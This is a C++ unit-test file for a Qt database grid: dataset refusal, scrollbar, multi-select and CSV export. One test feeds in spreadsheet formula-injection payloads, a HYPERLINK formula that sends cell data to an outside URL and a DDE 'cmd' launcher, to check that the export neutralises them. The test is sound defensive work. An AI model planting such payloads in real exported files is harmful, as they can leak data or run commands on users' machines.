// What the grid adds beyond showing and editing: the refusal of a dataset
// that reads only forwards, the vertical bar, the selection of several
// records, the CSV export of every row with its quoting, ISO dates and
// atomic replacement, and the ISO date text it writes.

#include "tests/controls/ControlsFixture.h"

#include "base/FormatSettings.h"
#include "controls/GridExport.h"
#include "fib/FIBQuery.h"

#include <QDir>
#include <QFile>
#include <QScrollBar>
#include <QTemporaryDir>
#include <QTest>

using namespace veltor::test;

namespace {

// Returns the marker text instead of an empty array when the file cannot be opened, so a missing
// export fails the comparison with a readable value rather than matching an empty expectation.
QByteArray ReadAll(const QString& path) {
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("<missing>");
}

// Faculties 101 .. 100 + count, in the test's transaction (rolled back).
void AddFaculties(FacultyView& v, int count) {
    // Reuses the fixture's transaction when it is already running, so the inserted rows join the
    // one that the test rolls back.
    if (!v.tr->Active())
        v.tr->StartTransaction();
    TFIBQuery q;
    q.SetDatabase(v.db);
    q.SetTransaction(v.tr);
    // QString::arg fills every %1, so count 17 inserts ids 101..117 with names like "Факультет
    // 101" and short names like "Ф101".
    for (int i = 1; i <= count; ++i) {
        q.SetSQLText(
            QStringLiteral("insert into fakultet values (%1, 'Факультет %1', 'Ф%1')").arg(100 + i));
        q.ExecQuery();
    }
}

// Pairs each grid column's field with the title the grid shows, in grid order, so the CSV header
// carries titles such as _NAME_ rather than field names.
std::vector<TCsvColumn> GridColumns(const TDBGrid& grid) {
    std::vector<TCsvColumn> columns;
    for (const TColumn& c : grid.Columns())
        columns.push_back({c.Field, c.Title()});
    return columns;
}

} // namespace

// Each case checks one rule. ftDate drops the time. ftDateTime adds ".mmm" only when the
// milliseconds are nonzero. ftTime reads the value as a fraction of a day, so 0.5 is noon. Dates
// before 1899-12-30 and years below 1000 still print four-digit years, for example 0009.
TEST(IsoDateTime, DatesTimesAndBothWithMillisecondsOnlyWhenThere) {
    const auto at = [](int y, int m, int d, int h, int n, int s, int ms = 0) {
        return EncodeDateTime(QDate(y, m, d), QTime(h, n, s, ms));
    };
    const struct {
        double value;
        TFieldType type;
        const char* text;
    } cases[] = {
        {at(2024, 5, 17, 0, 0, 0), ftDate, "2024-05-17"},
        {at(2024, 5, 17, 13, 5, 9), ftDate, "2024-05-17"},
        {at(2024, 5, 17, 13, 5, 9), ftDateTime, "2024-05-17T13:05:09"},
        {at(2024, 5, 17, 13, 5, 9, 250), ftDateTime, "2024-05-17T13:05:09.250"},
        {at(2024, 5, 17, 23, 59, 59, 999), ftDateTime, "2024-05-17T23:59:59.999"},
        {0.5, ftTime, "12:00:00"},
        {at(1899, 12, 30, 0, 0, 0), ftDateTime, "1899-12-30T00:00:00"},
        {at(1850, 3, 1, 10, 30, 0), ftDateTime, "1850-03-01T10:30:00"},
        {at(9, 1, 2, 1, 2, 3), ftDateTime, "0009-01-02T01:02:03"},
    };
    for (const auto& c : cases) {
        // Each case gets a new buffer because AppendIsoDateTime appends to what is already there.
        QByteArray out;
        AppendIsoDateTime(out, c.value, c.type);
        EXPECT_EQ(out, QByteArray(c.text));
    }
}

TEST_F(FacultyViewTest, AUnidirectionalDatasetIsRefusedAndLeftClosed) {
    v->ds->UniDirectional = true;
    v->tr->StartTransaction();
    try {
        // Open must throw. If it returns, the test records a failure and still goes on to check
        // that nothing was left open.
        v->ds->Open();
        ADD_FAILURE() << "opened";
    } catch (const EDatabaseError& e) {
        EXPECT_EQ(e.Message(), "Operation not allowed on a unidirectional dataset");
    }
    // The refused open leaves everything as if never opened: the dataset and the grid's link are
    // inactive, the grid has one column with no field, and the navigator cannot step.
    EXPECT_FALSE(v->ds->Active());
    EXPECT_FALSE(v->grid->DataLink().Active());
    ASSERT_EQ(v->grid->Columns().size(), 1u);
    EXPECT_EQ(v->grid->Columns()[0].Field, nullptr);
    EXPECT_FALSE(v->navigator->Button(TNavigateBtn::nbNext)->isEnabled());

    // Already open when the grid is pointed at it: the grid shows nothing.
    v->grid->SetDataSource(nullptr);
    v->ds->Open();
    EXPECT_THROW(v->grid->SetDataSource(v->source), EDatabaseError);
    ASSERT_EQ(v->grid->Columns().size(), 1u);
    EXPECT_EQ(v->grid->Columns()[0].Field, nullptr);
    // The grid has no rows to move through, so Down leaves the dataset on record 1.
    QTest::keyClick(v->grid, Qt::Key_Down);
    EXPECT_EQ(v->ds->RecordNumber(), 1);

    // The same dataset read both ways is shown as usual.
    v->grid->SetDataSource(nullptr);
    // The dataset is closed before the flag is cleared and the grid is reattached. The normal open
    // then yields one column for each of the three fields.
    v->ds->Close();
    v->ds->UniDirectional = false;
    v->grid->SetDataSource(v->source);
    v->Open();
    EXPECT_EQ(v->grid->Columns().size(), 3u);
}

TEST_F(FacultyViewTest, TheVerticalBarCountsRecordsOnlyOnceAllAreFetched) {
    // Three rows fit but 20 records exist. Events are processed so the new height is applied
    // before Open, and the visible row count is checked to stay small.
    AddFaculties(*v, 17); // 20 faculties
    v->grid->resize(v->grid->width(), v->grid->TitleHeight() + 3 * v->grid->RowHeight() + 6);
    QApplication::processEvents();
    v->Open();
    ASSERT_LT(v->grid->VisibleRowCount(), 6);
    QScrollBar* bar = v->grid->verticalScrollBar();

    // How many rows follow is unknown: first, between, end.
    EXPECT_EQ(bar->maximum(), 2);
    EXPECT_EQ(bar->value(), 0);
    v->ds->MoveBy(4);
    EXPECT_EQ(bar->maximum(), 2);
    EXPECT_EQ(bar->value(), 1);

    // Every row fetched: the bar counts records, a page of rows long.
    v->ds->Last();
    // After Last fetches everything, the maximum is 20 records minus 1 = 19. The value is the
    // zero-based record index.
    EXPECT_EQ(bar->maximum(), 19);
    EXPECT_EQ(bar->value(), 19);
    EXPECT_EQ(bar->pageStep(), v->grid->VisibleRowCount());
    v->ds->First();
    EXPECT_EQ(bar->value(), 0);
    v->ds->MoveBy(6);
    EXPECT_EQ(bar->value(), 6);

    // Dragging the thumb goes to the record it points at.
    bar->setSliderPosition(12);
    QApplication::processEvents();
    EXPECT_EQ(v->ds->RecordNumber(), 13);
    EXPECT_EQ(bar->value(), 12);
    bar->triggerAction(QAbstractSlider::SliderPageStepAdd);
    QApplication::processEvents();
    EXPECT_EQ(v->ds->RecordNumber(), 13 + v->grid->VisibleRowCount());
    bar->triggerAction(QAbstractSlider::SliderToMinimum);
    QApplication::processEvents();
    EXPECT_EQ(v->ds->RecordNumber(), 1);
    EXPECT_EQ(bar->value(), 0);
}

TEST_F(FacultyViewTest, MultiSelectMarksRecordsWithCtrlAndRangesWithShift) {
    // 3 + 5 = 8 records. The grid is sized for nine rows so that every record has a clickable
    // cell.
    AddFaculties(*v, 5); // 8 faculties
    v->grid->SetOptions(v->grid->Options().With(dgMultiSelect));
    v->window.resize(v->window.width(), 400);
    v->grid->resize(v->grid->width(), v->grid->TitleHeight() + 9 * v->grid->RowHeight() + 6);
    QApplication::processEvents();
    v->Open();
    ASSERT_GE(v->grid->DataLink().RecordCount(), 8);
    const auto selected = [&] {
        return std::vector<int>(v->grid->SelectedRows().begin(), v->grid->SelectedRows().end());
    };
    // Row is zero-based within the viewport, so click(4) lands on record 5.
    const auto click = [&](int row, Qt::KeyboardModifiers mods = {}) {
        QTest::mouseClick(v->grid->viewport(), Qt::LeftButton, mods,
                          v->grid->CellRect(1, row).center());
    };

    // A plain click marks nothing. Each Shift+Down then extends the range from record 1, giving
    // records 1 to 3, and Shift+Up shrinks it back to 1 and 2.
    click(0);
    EXPECT_TRUE(selected().empty());
    QTest::keyClick(v->grid, Qt::Key_Down, Qt::ShiftModifier);
    QTest::keyClick(v->grid, Qt::Key_Down, Qt::ShiftModifier);
    EXPECT_EQ(selected(), (std::vector<int>{1, 2, 3}));
    EXPECT_EQ(v->ds->RecordNumber(), 3);
    QTest::keyClick(v->grid, Qt::Key_Up, Qt::ShiftModifier);
    EXPECT_EQ(selected(), (std::vector<int>{1, 2}));

    // Ctrl+click toggles one record. Record 5 is added, then record 2 is removed, then added again
    // without opening an editor.
    click(4, Qt::ControlModifier);
    EXPECT_EQ(selected(), (std::vector<int>{1, 2, 5}));
    EXPECT_FALSE(v->grid->EditorMode()) << "a marking click opens no editor";
    click(1, Qt::ControlModifier);
    EXPECT_EQ(selected(), (std::vector<int>{1, 5}));
    click(1, Qt::ControlModifier);
    EXPECT_EQ(selected(), (std::vector<int>{1, 2, 5}));

    // From the anchor (the last record marked) to the clicked one.
    click(5, Qt::ShiftModifier);
    EXPECT_EQ(selected(), (std::vector<int>{2, 3, 4, 5, 6}));

    // The selected rows are painted highlighted, the others not.
    QImage image(v->grid->viewport()->size(), QImage::Format_ARGB32);
    v->grid->viewport()->render(&image);
    const QColor highlight = v->grid->palette().color(QPalette::Highlight);
    // A pixel near the top-right of each cell in the current column is sampled. Rows 2 and 3
    // (records 3 and 4) are in the range; rows 0 and 6 are not.
    const auto back = [&](int row) {
        const QRect cell = v->grid->CellRect(v->grid->SelectedIndex(), row);
        return image.pixelColor(cell.right() - 2, cell.top() + 2);
    };
    EXPECT_EQ(back(2), highlight);
    EXPECT_EQ(back(3), highlight);
    EXPECT_NE(back(0), highlight);
    EXPECT_NE(back(6), highlight);

    // A plain move starts anew; deleting a record forgets the marks.
    QTest::keyClick(v->grid, Qt::Key_Down);
    EXPECT_TRUE(selected().empty());
    QTest::keyClick(v->grid, Qt::Key_Down, Qt::ShiftModifier);
    ASSERT_EQ(selected().size(), 2u);
    v->ds->Delete();
    EXPECT_TRUE(selected().empty());

    // Without the option nothing is marked.
    v->grid->SetOptions(v->grid->Options().Without(dgMultiSelect));
    click(0, Qt::ControlModifier);
    QTest::keyClick(v->grid, Qt::Key_Down, Qt::ShiftModifier);
    EXPECT_TRUE(selected().empty());
}

TEST_F(FacultyViewTest, ExportWritesEveryRowQuotedAndComesBackToTheCurrentRecord) {
    AddFaculties(*v, 40); // more than the window holds, fetched as the export goes
    if (!v->tr->Active())
        v->tr->StartTransaction();
    TFIBQuery q;
    q.SetDatabase(v->db);
    q.SetTransaction(v->tr);
    // The new name contains both a comma and double quotes, and the null short name must come out
    // as an empty field.
    q.SetSQLText("update fakultet set nazva = 'Факультет \"Нові, старі\"', knazva = null "
                 "where f_id = 2");
    q.ExecQuery();
    v->Open();
    // MoveBy(2) from record 1 makes record 3 (id 3) current, so the test can check that the export
    // returns there.
    v->ds->MoveBy(2);
    const int current = v->ds->RecordNumber();
    ASSERT_EQ(v->CurrentId(), 3);

    QTemporaryDir dir;
    const QString path = dir.filePath("faculties.csv");
    std::vector<qint64> told;
    TCsvExport exporter(*v->ds, GridColumns(*v->grid));
    // The callback receives the running row count, and returning true lets the export go on. The
    // first report is 0 and the last is 43, which is 3 + 40 rows.
    ASSERT_TRUE(exporter.Run(path, [&](qint64 rows) {
        told.push_back(rows);
        return true;
    }));
    EXPECT_EQ(exporter.RowsWritten(), 43);
    EXPECT_EQ(told.front(), 0);
    EXPECT_EQ(told.back(), 43);

    // A field holding a comma or a quote is wrapped in quotes, with inner quotes doubled. Null
    // becomes an empty field, and every line ends with CRLF.
    QByteArray expected = "F_ID,_NAME_,_SHORT_NAME_\r\n"
                          "1,Факультет комп'ютерних наук,ФКН\r\n"
                          "2,\"Факультет \"\"Нові, старі\"\"\",\r\n"
                          "3,Історичний факультет,ІФ\r\n";
    for (int id = 101; id <= 140; ++id)
        expected += QStringLiteral("%1,Факультет %1,Ф%1\r\n").arg(id).toUtf8();
    EXPECT_EQ(ReadAll(path), expected);
    // Once the export has walked all 43 rows, the dataset is back on record 3, and the grid's
    // active row is again the third visible one, 2 counted from zero.
    EXPECT_EQ(v->ds->RecordNumber(), current);
    EXPECT_EQ(v->CurrentId(), 3);
    EXPECT_EQ(v->grid->DataLink().ActiveRow(), 2);
}

// A text a spreadsheet would run as a formula is written so that it shows
// as text (the export once wrote such cells as they were); a number, even a
// negative one, stays a number. The spreadsheet kinds add a byte-order mark
// and their separator; the plain kind writes every value as stored.
TEST_F(FacultyViewTest, ExportGuardsTextCellsAgainstFormulasButNotNumbers) {
    if (!v->tr->Active())
        v->tr->StartTransaction();
    TFIBQuery q;
    q.SetDatabase(v->db);
    q.SetTransaction(v->tr);
    // In SQL, '' inside a literal is one apostrophe. So knazva becomes 'quoted and O'Brien, and
    // the id -5 is a number while the short name '-5' is text.
    for (const char* sql :
         {"insert into fakultet values (-5, 'Мінус', '-5')",
          "update fakultet set nazva = '=HYPERLINK(\"http://x\"&A1,\"Open\")', knazva = '-5' "
          "where f_id = 1",
          "update fakultet set nazva = '@SUM(A1:A2)', knazva = '''quoted' where f_id = 2",
          "update fakultet set nazva = '+cmd|'' /C calc''!A0', knazva = 'O''Brien' "
          "where f_id = 3"}) {
        q.SetSQLText(QString::fromUtf8(sql));
        q.ExecQuery();
    }
    v->Open();
    QTemporaryDir dir;
    const QString path = dir.filePath("faculties.csv");
    // Every call writes the same path, so each read sees only the latest export.
    const auto exported = [&](const TCsvWriteOptions& options) {
        TCsvExport exporter(*v->ds, GridColumns(*v->grid), options);
        EXPECT_TRUE(exporter.Run(path));
        return ReadAll(path);
    };
    // The default guard prefixes an apostrophe to text starting with =, @, + or -, and also to
    // text that already starts with an apostrophe ('quoted becomes ''quoted). Numbers and inner
    // apostrophes are left as they are.
    EXPECT_EQ(exported({}), "F_ID,_NAME_,_SHORT_NAME_\r\n"
                            "-5,Мінус,'-5\r\n"
                            "1,\"'=HYPERLINK(\"\"http://x\"\"&A1,\"\"Open\"\")\",'-5\r\n"
                            "2,'@SUM(A1:A2),''quoted\r\n"
                            "3,'+cmd|' /C calc'!A0,O'Brien\r\n");
    // The bytes EF BB BF are the UTF-8 byte-order mark. The HYPERLINK cell stays quoted here
    // because it still contains double quotes.
    EXPECT_EQ(exported(CsvWriteOptions(TCsvFlavour::cfSpreadsheetSemicolons)),
              "\xEF\xBB\xBF"
              "F_ID;_NAME_;_SHORT_NAME_\r\n"
              "-5;Мінус;'-5\r\n"
              "1;\"'=HYPERLINK(\"\"http://x\"\"&A1,\"\"Open\"\")\";'-5\r\n"
              "2;'@SUM(A1:A2);''quoted\r\n"
              "3;'+cmd|' /C calc'!A0;O'Brien\r\n");
    EXPECT_EQ(exported(CsvWriteOptions(TCsvFlavour::cfPlain)),
              "F_ID,_NAME_,_SHORT_NAME_\r\n"
              "-5,Мінус,-5\r\n"
              "1,\"=HYPERLINK(\"\"http://x\"\"&A1,\"\"Open\"\")\",-5\r\n"
              "2,@SUM(A1:A2),'quoted\r\n"
              "3,+cmd|' /C calc'!A0,O'Brien\r\n");
}

TEST_F(FacultyViewTest, ACancelledOrFailedExportLeavesNoFile) {
    v->Open();
    QTemporaryDir dir;
    const QString path = dir.filePath("faculties.csv");
    TCsvExport exporter(*v->ds, GridColumns(*v->grid));
    // The callback allows only the initial report of zero rows. The export therefore stops, Run
    // returns false, and no file is left, not even a hidden one.
    EXPECT_FALSE(exporter.Run(path, [](qint64 rows) { return rows == 0; }));
    EXPECT_TRUE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden).isEmpty());
    EXPECT_EQ(v->ds->RecordNumber(), 1);

    // The parent directory does not exist, so Run throws instead of returning false, and the
    // message names the full path.
    const QString nowhere = dir.filePath("missing/faculties.csv");
    try {
        exporter.Run(nowhere);
        ADD_FAILURE() << "written";
    } catch (const Exception& e) {
        EXPECT_EQ(e.Message(), "Unable to write to " + nowhere);
    }
}
